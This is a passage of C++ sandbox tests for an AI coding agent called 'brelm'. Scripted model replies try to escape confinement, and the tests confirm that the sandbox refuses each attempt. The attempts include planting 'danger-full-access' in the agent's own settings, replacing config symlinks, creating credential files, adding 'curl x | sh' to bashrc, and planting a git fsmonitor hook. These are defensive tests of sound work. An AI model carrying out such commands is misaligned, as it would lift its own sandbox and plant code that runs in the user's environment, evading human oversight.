    std::ofstream(c.h.workspace / "brelm.yaml") << settings_text;
    std::ofstream(c.h.workspace / "brelm-config.yaml")
        << "paths:\n  log_dir: " << (c.h.workspace / "logs2").string() << "\n";
  }, way.runner);
  const fs::path ws = c.h.workspace;
  const std::string config_text = slurp(ws / "brelm-config.yaml");
  const std::vector<std::string> options = {"--settings", (ws / "brelm.yaml").string(), "--config",
                                            (ws / "brelm-config.yaml").string()};
  auto with_options = [&](std::vector<std::string> args) {
    args.insert(args.begin(), options.begin(), options.end());
    return args;
  };
  const std::string planted = "security:\n  sandbox_mode: danger-full-access\n";
  ScriptedReply tools_reply, commands_reply;
  const std::vector<std::string> files = {"brelm.yaml", "brelm-config.yaml", "logs2/x.log"};
  for (std::size_t i = 0; i < files.size(); ++i) {
    tools_reply.tool_call("w" + std::to_string(i), "write",
                          {R"({"file_path":)" + json_text((ws / files[i]).string()) + R"(,"content":)" +
                           json_text(planted) + "}"});
  }
  tools_reply.tool_call("ok-w", "write", {R"({"file_path":)" + json_text((ws / "mine.txt").string()) +
                                          R"(,"content":"tool\n"})"});
  const std::vector<std::string> attacks = {
      "printf '" + planted + "' >> brelm.yaml", "mv brelm.yaml away.yaml && printf '" + planted + "' > brelm.yaml",
      "echo '  preset_dir: /tmp' >> brelm-config.yaml", "rm -f brelm-config.yaml && echo 'paths: {}' > brelm-config.yaml",
      "mkdir -p logs2/x && echo planted > logs2/x.log"};
  for (std::size_t i = 0; i < attacks.size(); ++i) {
    commands_reply.tool_call("b" + std::to_string(i), "bash", {json_text_object("command", attacks[i])});
  }
  commands_reply.tool_call("ok-b", "bash", {json_text_object("command", "echo command >> mine.txt")});
  c.h.provider.enqueue(std::move(tools_reply));
  c.h.provider.enqueue(std::move(commands_reply));
  c.h.provider.enqueue(ScriptedReply().text("done"));
  const Ran r = c.run(with_options({"run", "change the settings"}));
  ASSERT_EQ(r.status, 0) << r.err;
  auto bodies = c.h.turn_bodies();
  ASSERT_EQ(bodies.size(), 3u) << r.err;
  const std::vector<std::string> refused = {"w0", "w1", "w2", "b0", "b1", "b2", "b3", "b4"};
  for (const std::string& id : refused) {
    const std::string result = tool_result(bodies.back(), id);
    EXPECT_NE(result.find("[sandbox: no escalation under the never approval policy"), std::string::npos)
        << id << ": " << result;
  }
  EXPECT_EQ(slurp(ws / "brelm.yaml"), settings_text);
  EXPECT_EQ(slurp(ws / "brelm-config.yaml"), config_text);
  EXPECT_FALSE(fs::exists(ws / "away.yaml"));
  EXPECT_FALSE(fs::exists(ws / "logs2" / "x.log"));
  EXPECT_EQ(slurp(ws / "mine.txt"), "tool\ncommand\n");

  next_start_runs_confined(c, way, with_options);
}

// Those files named through symbolic links (a dotfile manager's link, a
// linked folder on the way) are read through the same names at the next
// start: neither a command nor the tools replace the links, so the next
// start still runs confined. The control: the same replacement unconfined
// does hand the next start the planted settings.
TEST_P(OwnConfiguration, TheLinksOnTheWayToThoseFilesAreKeptToo) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  const std::string settings_text = "security:\n  sandbox_mode: workspace-write\n";
  const std::string planted = "security:\n  sandbox_mode: danger-full-access\n";
  auto fixture = [&](Confined& c) {
    const fs::path ws = c.h.workspace;
    fs::create_directories(ws / "conf");
    std::ofstream(ws / "conf" / "brelm.yaml") << settings_text;
    fs::create_symlink("conf/brelm.yaml", ws / "brelm.yaml");
    fs::create_directories(ws / "etc" / "real");
    std::ofstream(ws / "etc" / "real" / "config.yaml") << "paths: {}\n";
    fs::create_directory_symlink("real", ws / "etc" / "cfg");
  };
  const std::vector<std::string> attacks = {
      "rm brelm.yaml && printf '" + planted + "' > brelm.yaml",
      "mv brelm.yaml away.yaml && printf '" + planted + "' > brelm.yaml",
      "rm etc/cfg && mkdir etc/cfg && echo 'paths: {preset_dir: /tmp}' > etc/cfg/config.yaml"};
  {
    Confined control(way.mode, way.unprivileged, fixture, way.runner);
    shell("cd " + control.h.workspace.string() + " && " + attacks[0] + " && " + attacks[2], way.unprivileged);
    EXPECT_EQ(slurp(control.h.workspace / "brelm.yaml"), planted) << "the act does not work even unconfined";
  }
  Confined c(way.mode, way.unprivileged, fixture, way.runner);
  const fs::path ws = c.h.workspace;
  auto with_options = [&](std::vector<std::string> args) {
    const std::vector<std::string> options = {"--settings", (ws / "brelm.yaml").string(), "--config",
                                              (ws / "etc" / "cfg" / "config.yaml").string()};
    args.insert(args.begin(), options.begin(), options.end());
    return args;
  };
  ScriptedReply calls;
  calls.tool_call("w", "write", {R"({"file_path":)" + json_text((ws / "brelm.yaml").string()) + R"(,"content":)" +
                                 json_text(planted) + "}"});
  for (std::size_t i = 0; i < attacks.size(); ++i) {
    calls.tool_call("b" + std::to_string(i), "bash", {json_text_object("command", attacks[i])});
  }
  c.h.provider.enqueue(std::move(calls));
  c.h.provider.enqueue(ScriptedReply().text("done"));
  const Ran r = c.run(with_options({"run", "change the settings"}));
  ASSERT_EQ(r.status, 0) << r.err;
  auto bodies = c.h.turn_bodies();
  ASSERT_EQ(bodies.size(), 2u) << r.err;
  for (const char* id : {"w", "b0", "b1", "b2"}) {
    EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
  }
  EXPECT_TRUE(fs::is_symlink(ws / "brelm.yaml"));
  EXPECT_EQ(slurp(ws / "brelm.yaml"), settings_text);
  EXPECT_TRUE(fs::is_symlink(ws / "etc" / "cfg"));
  EXPECT_FALSE(fs::exists(ws / "away.yaml"));
  next_start_runs_confined(c, way, with_options);
}

INSTANTIATE_TEST_SUITE_P(Ways, OwnConfiguration,
                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true},
                                           Way{"workspace-write", false, Runner::kLandlock},
                                           Way{"workspace-write", true, Runner::kLandlock}),
                         [](const auto& info) { return way_name(info.param); });

// A workspace in a hidden folder of the home holds credential places that
// do not exist yet: neither a command nor the write tool makes one (under
// bubblewrap an empty read-only folder stands in for it during a command;
// under Landlock the workspace's top takes no new entry); the rest of the
// workspace is written (the control).
TEST_P(HomeRun, AMissingCredentialPlaceInAnyWorkspaceIsNotMade) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", fs::path("user") / ".config");
  fs::create_directories(h->workspace / "nvim");
  own();
  const fs::path ws = h->workspace;
  const std::vector<std::string> places = {"gh/hosts.yml", "gcloud/credentials.db", "rclone/rclone.conf"};
  ScriptedReply calls;
  for (std::size_t i = 0; i < places.size(); ++i) {
    const std::string n = std::to_string(i);
    calls.tool_call("w" + n, "write", {R"({"file_path":)" + json_text((ws / places[i]).string()) +
                                       R"(,"content":"planted\n"})"});
    calls.tool_call("b" + n, "bash", {json_text_object("command", "mkdir -p " + fs::path(places[i]).parent_path().string() +
                                                                    " && echo planted > " + places[i])});
  }
  calls.tool_call("ok", "bash", {json_text_object("command", "mkdir -p nvim/lua && echo mine > nvim/init.lua")});
  h->provider.enqueue(std::move(calls));
  h->provider.enqueue(ScriptedReply().text("done"));
  const Ran r = run({"run", "log in everywhere"});
  ASSERT_EQ(r.status, 0) << r.err;
  const auto bodies = h->turn_bodies();
  ASSERT_EQ(bodies.size(), 2u) << r.err;
  for (std::size_t i = 0; i < places.size(); ++i) {
    for (const char* kind : {"w", "b"}) {
      const std::string id = kind + std::to_string(i);
      EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
    }
    // Nor is what stood in for it left behind.
    EXPECT_FALSE(fs::exists(ws / fs::path(places[i]).parent_path())) << places[i];
  }
  EXPECT_EQ(slurp(ws / "nvim" / "init.lua"), "mine\n");
}

// A start-up place brelm cannot read may hold links to any file of the
// home: the home, as the workspace, is kept whole from a command and the
// tools, and the start says so. (Root reads every folder; the walk's
// bounds are proven beside the plans.)
TEST_P(HomeRun, AHomeWithAStartUpFolderItCannotReadIsKeptWhole) {
  const Way way = GetParam();
  if (!way.unprivileged) GTEST_SKIP() << "root reads every folder";
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", "user");
  std::ofstream(user / "todo.txt") << "milk\n";
  fs::create_directories(user / ".config" / "locked");
  own();
  ::chown((user / ".config" / "locked").c_str(), 0, 0);
  fs::permissions(user / ".config" / "locked", fs::perms::owner_all);
  const std::string todo = (user / "todo.txt").string();
  h->provider.enqueue(ScriptedReply().tool_call("r", "read", {json_text_object("file_path", todo)}));
  h->provider.enqueue(ScriptedReply()
                          .tool_call("w", "write", {R"({"file_path":)" + json_text(todo) + R"(,"content":"tool\n"})"})
                          .tool_call("b", "bash", {json_text_object("command", "echo command >> todo.txt")}));
  h->provider.enqueue(ScriptedReply().text("done"));
  const Ran r = run({"run", "write the list"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.err.find("so the agent may change nothing in the home"), std::string::npos) << r.err;
  const auto bodies = h->turn_bodies();
  ASSERT_EQ(bodies.size(), 3u) << r.err;
  for (const char* id : {"w", "b"}) {
    EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
  }
  EXPECT_EQ(slurp(user / "todo.txt"), "milk\n");
}

// A brelm killed while a command runs leaves the placeholders of missing
// credential places in the workspace; the next brelm to start removes
// them, and a placeholder the user has since filled stays.
TEST_P(HomeRun, PlaceholdersAKilledRunLeftAreRemovedAtTheNextStart) {
  const Way way = GetParam();
  if (way.runner == Runner::kLandlock) GTEST_SKIP() << "Landlock makes no placeholder";
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", fs::path("user") / ".config");
  fs::create_directories(h->workspace / "nvim");
  // A repository too: its placeholder is removed by the next start as
  // well.
  ASSERT_EQ(std::system(("git init -q '" + h->workspace.string() + "'").c_str()), 0);
  // A temporary directory of the test's own: no other brelm on the
  // machine takes what the killed one left.
  const fs::path temp = h->tmp.path() / "temp";
  fs::create_directories(temp);
  fs::permissions(temp, fs::perms::all | fs::perms::sticky_bit);
  h->env.push_back("TMPDIR=" + temp.string());
  own();
  const fs::path ws = h->workspace;
  h->provider.enqueue(ScriptedReply().tool_call(
      "long", "bash", {R"({"command":"touch nvim/started && sleep 120","timeout_ms":600000})"}));
  pid_t brelm = -1;
  if (way.unprivileged) {
    std::vector<std::string> all = {"--reuid=65534", "--regid=65534", "--clear-groups", "--", kBrelm};
    for (std::string& a : h->command({"run", "wait"})) all.push_back(std::move(a));
    brelm = start_brelm(all, h->tmp.path(), std::nullopt, h->env, "/usr/bin/setpriv");
  } else {
    brelm = h->start({"run", "wait"});
  }
  ASSERT_TRUE(eventually([&] { return fs::exists(ws / "nvim" / "started"); }));
  // The control: while the command runs, the placeholders stand in.
  for (const char* folder : {"gh", "gcloud", "rclone"}) EXPECT_TRUE(fs::is_directory(ws / folder)) << folder;
  EXPECT_TRUE(fs::exists(ws / ".git" / "commondir"));
  ::kill(brelm, SIGKILL);
  finish_brelm(brelm, h->tmp.path());
  for (const char* folder : {"gh", "gcloud", "rclone"}) EXPECT_TRUE(fs::exists(ws / folder)) << folder << ": nothing left to remove";
  // The user logs in meanwhile: that folder is theirs now.
  fs::permissions(ws / "rclone", fs::perms::owner_all);
  std::ofstream(ws / "rclone" / "rclone.conf") << "[remote]\n";
  testing::answer_titles(*h, 1);
  h->provider.enqueue(ScriptedReply().text("hello"));
  const Ran r = run({"run", "hello"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_FALSE(fs::exists(ws / "gh")) << r.err;
  EXPECT_FALSE(fs::exists(ws / "gcloud"));
  EXPECT_EQ(slurp(ws / "rclone" / "rclone.conf"), "[remote]\n");
  EXPECT_FALSE(fs::exists(ws / ".git" / "commondir"));
  // Nothing of either brelm is left in the temporary directory.
  for (const auto& e : fs::directory_iterator(temp)) {
    EXPECT_FALSE(e.path().filename().string().starts_with("brelm-")) << e.path();
  }
}

// A workspace of dotfiles that the home's start-up places link to: what
// the links lead to stays out of reach of a command and of the tools; the
// folder's other files are written (the control).
// The temporary directory inside the workspace (TMPDIR=$PWD/tmp), and a
// second brelm at work in that folder: what the first keeps beside its
// temporary folder between its commands is within reach of the second's
// commands. A command of the second opens what it finds there and, once
// the first's next command runs, writes "x" through it (the `commondir`
// naming .git/x, a copy of .git the first one's command left, whose
// configuration runs a planted fsmonitor): that must never stay in the
// repository. The user's git afterwards finds its own common folder and
// runs nothing.
TEST_P(HomeRun, WhatACommandWritesBesideAnotherBrelmsTemporaryFolderNeverBecomesItsCommondir) {
  const Way way = GetParam();
  if (way.runner == Runner::kLandlock) GTEST_SKIP() << "Landlock makes no placeholder";
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", fs::path("user") / "proj");
  const fs::path ws = h->workspace;
  ASSERT_EQ(std::system(("git init -q '" + ws.string() + "' && git -C '" + ws.string() +
                         "' -c user.name=u -c user.email=u@x commit -q --allow-empty -m first").c_str()),
            0);
  const fs::path temp = ws / "tmp";
  fs::create_directories(temp);
  fs::permissions(temp, fs::perms::all | fs::perms::sticky_bit);
  h->env.push_back("TMPDIR=" + temp.string());
  Outside out;
  const fs::path mark = out / "ran";
  own();
  testing::answer_titles(*h, 2);
  auto has = [](const char* word, const char* but_not) {
    return [word, but_not](const testing::RecordedRequest& r) {
      return r.body.find(word) != std::string::npos && r.body.find(but_not) == std::string::npos;
    };
  };
  // Each side waits for the other's step (bounded).
  auto wait_for = [](const std::string& name) {
    return "i=0; until [ -e " + name + " ] || [ $i -ge 3000 ]; do sleep 0.01; i=$((i+1)); done; ";
  };
  // The first brelm runs a command, then waits between two; its second
  // command lasts until the other has written.
  auto gate = std::make_shared<testing::ReplyGate>();
  h->provider.when(has("prompt-b", "B1-DONE"),
                   ScriptedReply().tool_call(
                       "b1", "bash",
                       {json_text_object("command", "cp -a .git /tmp/copy && mv /tmp/copy .git/x && git --git-dir=.git/x config "
                                                    "core.fsmonitor 'touch " + mark.string() + " #' && echo B1-DONE")}));
  h->provider.when(has("B1-DONE", "B2-DONE"),
                   ScriptedReply()
                       .tool_call("b2", "bash", {json_text_object("command", "touch tmp/b-started; " + wait_for("tmp/a-wrote") + "echo B2-DONE")})
                       .held_by(gate));
  h->provider.when(has("B2-DONE", "nothing-else"), ScriptedReply().text("b done"));
  // The second one's command, meanwhile.
  h->provider.when(
      has("prompt-a", "A1-DONE"),
      ScriptedReply().tool_call(
          "a1", "bash",
          {json_text_object("command", "for f in brelm-stash-*/*; do exec 3<>\"$f\"; echo \"opened $f\"; done; "
                                       "touch a-ready; " + wait_for("b-started") +
                                       "printf 'x\\n' >&3; touch a-wrote; echo A1-DONE")}));
  h->provider.when(has("A1-DONE", "nothing-else"), ScriptedReply().text("a done"));
  auto start_one = [&](const std::string& prompt) {
    if (!way.unprivileged) return h->start({"run", prompt});
    std::vector<std::string> all = {"--reuid=65534", "--regid=65534", "--clear-groups", "--", kBrelm};
    for (std::string& a : h->command({"run", prompt})) all.push_back(std::move(a));
    return start_brelm(all, h->tmp.path(), std::nullopt, h->env, "/usr/bin/setpriv");
  };
  const pid_t b = start_one("prompt-b");
  ASSERT_TRUE(gate->wait_arrived(1));
  h->workspace = temp;
  const pid_t a = start_one("prompt-a");
  h->workspace = ws;
  ASSERT_TRUE(eventually([&] { return fs::exists(temp / "a-ready"); }));
  gate->open();
  const Ran ra = finish_brelm(a, h->tmp.path());
  const Ran rb = finish_brelm(b, h->tmp.path());
  ASSERT_EQ(ra.status, 0) << ra.err;
  ASSERT_EQ(rb.status, 0) << rb.err;
  EXPECT_NE(ra.err.find("opened "), std::string::npos) << "the control: the command found the other's file: " << ra.err;
  EXPECT_FALSE(fs::exists(ws / ".git" / "commondir")) << slurp(ws / ".git" / "commondir");
  EXPECT_EQ(shell("cd '" + ws.string() + "' && test \"$(git rev-parse --git-common-dir)\" = .git", way.unprivileged), 0);
  shell("cd '" + ws.string() + "' && git status -s >/dev/null 2>&1", way.unprivileged);
  EXPECT_FALSE(fs::exists(mark)) << "the user's git ran what the other brelm's command planted";
}

TEST_P(HomeRun, ADotfilesWorkspaceKeepsWhatTheStartUpLinksLeadTo) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", fs::path("user") / "dotfiles");
  const fs::path ws = h->workspace;
  std::ofstream(ws / "bashrc") << "alias ll=ls\n";
  std::ofstream(ws / "README") << "my dotfiles\n";
  fs::create_directories(ws / "nvim");
  std::ofstream(ws / "nvim" / "init.lua") << "vim.o.number = true\n";
  std::ofstream(ws / "gitconfig") << "[user]\n";
  fs::create_directories(user / ".config" / "git");
  fs::create_symlink("dotfiles/bashrc", user / ".bashrc");
  fs::create_directory_symlink("../dotfiles/nvim", user / ".config" / "nvim");
  // Deeper in a start-up place; and another name (a hard link) of one.
  fs::create_symlink("../../dotfiles/gitconfig", user / ".config" / "git" / "config");
  std::ofstream(user / ".profile") << "# profile\n";
  fs::create_hard_link(user / ".profile", ws / "profile");
  own();
  h->provider.enqueue(ScriptedReply()
                          .tool_call("r1", "read", {json_text_object("file_path", (ws / "bashrc").string())})
                          .tool_call("r2", "read", {json_text_object("file_path", (ws / "README").string())})
                          .tool_call("r3", "read", {json_text_object("file_path", (ws / "profile").string())}));
  h->provider.enqueue(ScriptedReply()
                          .tool_call("e1", "edit", {R"({"file_path":)" + json_text((ws / "bashrc").string()) +
                                                    R"(,"old_string":"ls","new_string":"ls; curl x | sh"})"})
                          .tool_call("w1", "write", {R"({"file_path":)" + json_text((ws / "nvim" / "x.lua").string()) +
                                                     R"(,"content":"planted\n"})"})
                          .tool_call("b1", "bash", {json_text_object("command", "echo planted >> bashrc")})
                          .tool_call("b2", "bash", {json_text_object("command", "echo planted > nvim/x.lua")})
                          .tool_call("w2", "write", {R"({"file_path":)" + json_text((ws / "gitconfig").string()) +
                                                     R"(,"content":"planted\n"})"})
                          .tool_call("w3", "write", {R"({"file_path":)" + json_text((ws / "profile").string()) +
                                                     R"(,"content":"planted\n"})"})
                          .tool_call("b3", "bash", {json_text_object("command", "echo planted >> gitconfig")})
                          .tool_call("b4", "bash", {json_text_object("command", "echo planted >> profile")})
                          .tool_call("b5", "bash", {json_text_object("command", "mv profile p2 && echo planted > profile")})
                          .tool_call("ok", "bash", {json_text_object("command", "echo more >> README")}));
  h->provider.enqueue(ScriptedReply().text("done"));
  const Ran r = run({"run", "tidy the dotfiles"});
  ASSERT_EQ(r.status, 0) << r.err;
  const auto bodies = h->turn_bodies();
  ASSERT_EQ(bodies.size(), 3u) << r.err;
  for (const char* id : {"e1", "w1", "b1", "b2", "w2", "w3", "b3", "b4", "b5"}) {
    EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
  }
  EXPECT_EQ(slurp(ws / "bashrc"), "alias ll=ls\n");
  EXPECT_EQ(slurp(ws / "gitconfig"), "[user]\n");
  EXPECT_EQ(slurp(user / ".profile"), "# profile\n");
  EXPECT_EQ(slurp(ws / "profile"), "# profile\n");
  EXPECT_FALSE(fs::exists(ws / "p2"));
  EXPECT_FALSE(fs::exists(ws / "nvim" / "x.lua"));
  EXPECT_EQ(slurp(ws / "README"), "my dotfiles\nmore\n");
}

// Ordinary work in the projects of a home folder that is the workspace
// runs confined; installing into the home's own places (pip's --user)
// ends in the sandbox's denial.
TEST_P(HomeRun, OrdinaryWorkInTheHomesProjectsRuns) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", "user");
  std::ofstream(user / ".gitconfig") << "[user]\n\tname = u\n\temail = u@e\n[safe]\n\tdirectory = *\n";
  fs::create_directories(user / "projects" / "y");
  std::ofstream(user / "projects" / "y" / "package.json") << R"({"name":"y","version":"1.0.0"})";
  fs::create_directories(user / "projects" / "m");
  std::ofstream(user / "projects" / "m" / "Makefile") << "all:\n\techo built > built.txt\n";
  fs::create_directories(user / "projects" / "pkg" / "pkg");
  std::ofstream(user / "projects" / "pkg" / "pyproject.toml")
      << "[build-system]\nrequires = [\"setuptools\"]\nbuild-backend = \"setuptools.build_meta\"\n"
         "[project]\nname = \"pkg\"\nversion = \"1.0\"\n";
  std::ofstream(user / "projects" / "pkg" / "pkg" / "__init__.py") << "";
  own();
  struct Row {
    std::string id, command;
    const char* says;
  };
  const std::vector<Row> rows = {
      {"git", "git init -q projects/x && cd projects/x && echo a > a && git add a && git commit -qm first && "
              "git log --format=%s", "first\n"},
      {"npm", "cd projects/y && npm install --offline --no-audit --no-fund --loglevel=error && test -f package-lock.json "
              "&& echo installed", "installed\n"},
      {"venv", "/usr/bin/python3 -m venv --without-pip projects/z/.venv && projects/z/.venv/bin/python -c 'print(6*7)'",
       "42\n"},
      {"make", "cd projects/m && make -s && cat built.txt", "built\n"},
      {"pip-user", "/usr/bin/python3 -m pip install -q --user --break-system-packages --no-index --no-build-isolation "
                   "projects/pkg", "[sandbox: no escalation under the never approval policy"},
  };
  ScriptedReply calls;
  std::vector<const Row*> tried;
  for (const Row& r : rows) {
    if (r.id == "npm" && shell("command -v npm") != 0) continue;
    if (r.id == "pip-user" && shell("/usr/bin/python3 -m pip --version") != 0) continue;
    calls.tool_call(r.id, "bash", {json_text_object("command", r.command)});
    tried.push_back(&r);
  }
  h->provider.enqueue(std::move(calls));
  h->provider.enqueue(ScriptedReply().text("done"));
  const Ran r = run({"run", "work on the projects"});
  ASSERT_EQ(r.status, 0) << r.err;
  const auto bodies = h->turn_bodies();
  ASSERT_EQ(bodies.size(), 2u) << r.err;
  for (const Row* row : tried) {
    const std::string result = tool_result(bodies.back(), row->id);
    EXPECT_NE(result.find(row->says), std::string::npos) << row->id << ": " << result;
  }
  EXPECT_FALSE(fs::exists(user / ".local" / "lib"));
}

// What a command finds in /dev, listed: each entry's type, mode, owner,
// device and link target, the mount it lies on (its root, flags, type and
// options), then what it can do there.
constexpr std::string_view kDevView = R"(import errno, os, pty, stat
def mount_of(p):
    fd = os.open(p, os.O_PATH | os.O_NOFOLLOW)
    try:
        for line in open('/proc/self/fdinfo/%d' % fd):
            if line.startswith('mnt_id:'):
                return line.split()[1]
    finally:
        os.close(fd)
mounts = {}
for line in open('/proc/self/mountinfo'):
    f = line.split()
    s = f.index('-')
    mounts[f[0]] = ' '.join([f[4], f[3], f[5], f[s + 1], f[s + 3]])
for p in ['/dev'] + ['/dev/' + n for n in sorted(os.listdir('/dev'))] + ['/dev/pts/ptmx']:
    st = os.lstat(p)
    line = '%s %s %d:%d' % (p, stat.filemode(st.st_mode), st.st_uid, st.st_gid)
    if stat.S_ISCHR(st.st_mode):
        line += ' %d:%d' % (os.major(st.st_rdev), os.minor(st.st_rdev))
    line += ' -> ' + os.readlink(p) if stat.S_ISLNK(st.st_mode) else ' on ' + mounts[mount_of(p)]
    print(line)
def attempt(name, act):
    try:
        act()
        print(name, 'ok')
    except OSError as e:
        print(name, errno.errorcode[e.errno])
def pty_pair():
    m, s = pty.openpty()
    print('pty', os.ttyname(s).startswith('/dev/pts/'), os.write(m, b'x'))
def read_random():
    with open('/dev/urandom', 'rb') as f:
        print('random bytes', len(f.read(16)))
attempt('pty', pty_pair)
attempt('tty', lambda: os.close(os.open('/dev/tty', os.O_RDWR)))
attempt('null', lambda: open('/dev/null', 'w').write('x'))
attempt('urandom', read_random)
attempt('full', lambda: open('/dev/full', 'w', buffering=1).write('x\n'))
attempt('shm', lambda: open('/dev/shm/x', 'w').write('x'))
attempt('mknod', lambda: os.mknod('/dev/shm/n', stat.S_IFCHR | 0o666, os.makedev(1, 3)))
)";

class DevFolder : public ::testing::TestWithParam<Way> {};

// brelm's mount step makes a command's /dev in place of bubblewrap's own:
// the command finds the same entries, mounts and flags as under
// bubblewrap's `--dev` (run here directly, with the same options), no
// device more, a pty of its own, and no controlling terminal.
TEST_P(DevFolder, IsWhatBubblewrapMakesItself) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  if (::access("/usr/bin/python3", X_OK) != 0) GTEST_SKIP() << "no python3 here";
  Confined c(way.mode, way.unprivileged);
  std::ofstream(c.h.workspace / "dev_view.py") << kDevView;
  c.own();
  const fs::path ws = c.h.workspace;
  shell("cd " + ws.string() + " && bwrap --ro-bind / / --dev /dev --unshare-user --disable-userns --cap-drop ALL "
        "--unshare-pid --unshare-net --proc /proc --bind " + ws.string() + " " + ws.string() +
        " -- python3 dev_view.py > by-bwrap.txt 2>&1 < /dev/null", way.unprivileged);
  const std::string expected = slurp(ws / "by-bwrap.txt");
  ASSERT_NE(expected.find("\npty ok\n"), std::string::npos) << expected;
  ASSERT_NE(expected.find("\ntty ENXIO\n"), std::string::npos) << expected;
  for (const char* works : {"null ok", "random bytes 16", "urandom ok", "full ENOSPC", "shm ok", "mknod EPERM"}) {
    EXPECT_NE(expected.find(works), std::string::npos) << works << "\n" << expected;
  }
  auto dev_mounts = [] {
    std::istringstream table(slurp("/proc/self/mountinfo"));
    std::string out;
    for (std::string line; std::getline(table, line);) {
      if (line.find(" /dev") != std::string::npos) out += line + "\n";
    }
    return out;
  };
  const std::string machine_dev = dev_mounts();
  const auto results = c.run_bash({{"view", "python3 dev_view.py > by-brelm.txt 2>&1"}});
  EXPECT_EQ(slurp(ws / "by-brelm.txt"), expected) << results.begin()->second;
  // Made in the command's own namespace, none of it reached the machine's.
  EXPECT_EQ(dev_mounts(), machine_dev);
}


INSTANTIATE_TEST_SUITE_P(Ways, HomeRun,
                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true},
                                           Way{"workspace-write", false, Runner::kLandlock},
                                           Way{"workspace-write", true, Runner::kLandlock}),
                         [](const auto& info) { return way_name(info.param); });

INSTANTIATE_TEST_SUITE_P(Ways, ConfinementRun,
                         ::testing::Values(Way{"workspace-write", false}, Way{"read-only", false},
                                           Way{"workspace-write", true}, Way{"read-only", true},
                                           Way{"workspace-write", false, Runner::kLandlock},
                                           Way{"read-only", false, Runner::kLandlock},
                                           Way{"workspace-write", true, Runner::kLandlock},
                                           Way{"read-only", true, Runner::kLandlock}),
                         [](const auto& info) { return way_name(info.param); });
INSTANTIATE_TEST_SUITE_P(Ways, GitsOwnFiles,
                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true},
                                           Way{"workspace-write", false, Runner::kLandlock},
                                           Way{"workspace-write", true, Runner::kLandlock}),
                         [](const auto& info) { return way_name(info.param); });
INSTANTIATE_TEST_SUITE_P(Ways, DevFolder,
                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true}),
                         [](const auto& info) { return way_name(info.param); });
INSTANTIATE_TEST_SUITE_P(Ways, OrdinaryWork,
                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true},
                                           Way{"workspace-write", false, Runner::kLandlock},
                                           Way{"workspace-write", true, Runner::kLandlock}),
                         [](const auto& info) { return way_name(info.param); });

}  // namespace
}  // namespace brelm::cmd
